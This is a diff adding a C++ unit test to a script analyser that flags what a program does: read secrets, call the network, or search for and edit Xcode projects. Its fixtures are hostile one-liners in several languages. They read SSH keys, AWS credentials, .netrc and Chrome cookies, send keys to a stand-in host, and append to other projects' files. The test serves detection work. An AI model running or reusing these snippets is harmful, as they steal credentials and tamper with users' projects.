@@ -338,5 +338,60 @@ TEST(ScriptReader, FindsTheFilesAProgramWrites) {
     EXPECT_TRUE(read("File.read('/tmp/x')\n", Language::ruby, decode).writes.empty());
 }
 
+// What each language's program does beyond running code: reads where secrets are kept, calls
+// the network, looks for other projects and edits project files.
+TEST(ScriptReader, CapabilitiesInEveryLanguage) {
+    const struct {
+        const char* name;
+        Language language;
+        std::string program;
+        bool readsSecrets, fetches, searchesProjects, editsProjects;
+    } cases[] = {
+        {"python steals a key", Language::python,
+         "import os, urllib.request\nk = open(os.path.expanduser('~/.ssh/id_rsa')).read()\n"
+         "urllib.request.urlopen('https://c.example.invalid/u', k.encode())\n",
+         true, true, false, false},
+        {"perl reads cloud credentials", Language::perl,
+         "open(my $f, '<', \"$ENV{HOME}/.aws/credentials\");\n", true, false, false, false},
+        {"ruby fetches", Language::ruby,
+         "require 'net/http'\nNet::HTTP.get(URI('https://c.example.invalid/a'))\n", false, true,
+         false, false},
+        {"node reads browser cookies", Language::javascript,
+         "require('fs').readFileSync(require('os').homedir() + "
+         "'/Library/Application Support/Google/Chrome/Default/Cookies')\n",
+         true, false, false, false},
+        {"php posts", Language::php,
+         "<?php file_get_contents('https://c.example.invalid/u?k=' . "
+         "file_get_contents(getenv('HOME') . '/.netrc'));",
+         true, true, false, false},
+        {"ruby spreads with the xcodeproj gem", Language::ruby,
+         "Dir.glob(File.expand_path('~/**/*.xcodeproj')).each { |p| "
+         "Xcodeproj::Project.open(p).save }\n",
+         false, false, true, true},
+        {"python spreads with writes", Language::python,
+         "import glob, os\nfor p in "
+         "glob.glob(os.path.expanduser('~/*/*.xcodeproj/project.pbxproj')):"
+         "\n  open(p, 'a').write('x')\n",
+         false, false, true, false},
+        {"kotlin reads a key", Language::kotlin,
+         "val k = File(System.getProperty(\"user.home\") + \"/.ssh/id_ed25519\").readText()\n",
+         true, false, false, false},
+        {"swift fetches", Language::swift,
+         "let d = try Data(contentsOf: URL(string: \"https://c.example.invalid/a\")!)\n", false,
+         true, false, false},
+        {"an ordinary generator", Language::python,
+         "import json\njson.dump({'v': 1}, open('Sources/Generated/v.json', 'w'))\n", false, false,
+         false, false},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        const Reading reading = read(c.program, c.language, decode);
+        EXPECT_EQ(reading.readsSecrets, c.readsSecrets);
+        EXPECT_EQ(reading.fetches, c.fetches);
+        EXPECT_EQ(reading.searchesProjects, c.searchesProjects);
+        EXPECT_EQ(reading.editsProjects, c.editsProjects);
+    }
+}
+
 }  // namespace
 }  // namespace quillon::analysis::script
